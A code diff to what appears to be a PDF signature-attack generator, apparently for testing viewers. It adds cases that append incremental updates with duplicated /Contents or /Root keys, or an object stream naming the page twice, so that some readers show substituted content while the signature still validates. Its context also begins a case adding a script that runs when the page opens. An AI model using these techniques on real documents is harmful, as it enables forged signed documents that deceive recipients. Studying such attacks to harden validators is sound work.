@@ -554,6 +554,50 @@ def later_attack(kind, data, objects, size):
         xref = len(out) + len(body)
         return out + body + b"xref\n4 1\n%010d 00001 n \ntrailer\n<< /Size %d /Root 1 0 R /Prev %d >>\n" \
             b"startxref\n%d\n%%%%EOF\n" % (len(out), size, last_startxref(data), xref)
+    if kind in ("key-twice-page", "key-twice-trailer"):
+        # A dictionary that names a key twice: readers that take the first
+        # show new content, or a catalog of the update's own; those that take
+        # the last, the signed one.
+        page = to_pdf(object_value(objects, "3 0 R"))
+        out = data if data.endswith(b"\n") else data + b"\n"
+        offsets = {}
+        if kind == "key-twice-page":
+            bodies = [(3, b"<< /Contents %d 0 R " % n + page[2:]), (n, evil_content())]
+            roots = b"/Root 1 0 R"
+        else:
+            bodies = [(n, b"<< /Type /Catalog /Pages %d 0 R >>" % (n + 1)),
+                      (n + 1, b"<< /Type /Pages /Kids [%d 0 R] /Count 1 >>" % (n + 2)),
+                      (n + 2, b"<< /Type /Page /Parent %d 0 R /MediaBox [0 0 200 200] /Contents %d 0 R "
+                              b"/Resources << /Font << /F1 %s >> >> >>" % (n + 1, n + 3, FONT)),
+                      (n + 3, evil_content())]
+            roots = b"/Root %d 0 R /Root 1 0 R" % n
+        for number, body in bodies:
+            offsets[number] = len(out)
+            out += b"%d 0 obj\n" % number + body + b"\nendobj\n"
+        xref = len(out)
+        out += b"xref\n" + b"".join(b"%d 1\n%010d 00000 n \n" % (k, o) for k, o in sorted(offsets.items()))
+        return out + b"trailer\n<< /Size %d %s /Prev %d >>\nstartxref\n%d\n%%%%EOF\n" % (
+            n + 4, roots, last_startxref(data), xref)
+    if kind == "objstm-twice":
+        # An object stream whose header names the page twice: first (where
+        # its entry points) with new content, then as it was signed.
+        page = to_pdf(object_value(objects, "3 0 R"))
+        evil_page = page.replace(b"/Contents 4 0 R", b"/Contents %d 0 R" % n)
+        assert evil_page != page, "the page's content is not object 4"
+        held = evil_page + b"\n" + page + b"\n"
+        header = b"3 0 3 %d " % (len(evil_page) + 1)
+        out = data if data.endswith(b"\n") else data + b"\n"
+        content_at = len(out)
+        out += b"%d 0 obj\n" % n + evil_content() + b"\nendobj\n"
+        stream_at = len(out)
+        out += b"%d 0 obj\n<< /Type /ObjStm /N 2 /First %d /Length %d >>\nstream\n" % (
+            n + 1, len(header), len(header + held)) + header + held + b"\nendstream\nendobj\n"
+        xref = len(out)
+        rows = [(3, 2, n + 1, 0), (n, 1, content_at, 0), (n + 1, 1, stream_at, 0), (n + 2, 1, xref, 0)]
+        data_rows = b"".join(bytes([t]) + f.to_bytes(4, "big") + g.to_bytes(2, "big") for _, t, f, g in rows)
+        return out + b"%d 0 obj\n<< /Type /XRef /Size %d /Root 1 0 R /Prev %d /W [1 4 2] /Index [%s] /Length %d >>\n" \
+            b"stream\n" % (n + 2, n + 3, last_startxref(data), b" ".join(b"%d 1" % r[0] for r in rows),
+                            len(data_rows)) + data_rows + b"\nendstream\nendobj\nstartxref\n%d\n%%%%EOF\n" % xref
     if kind == "note-gains-script":
         # A note the signature covers, given a script that runs when the page opens.
         ref, note = next((k[4:], dict(e["value"])) for k, e in objects.items()
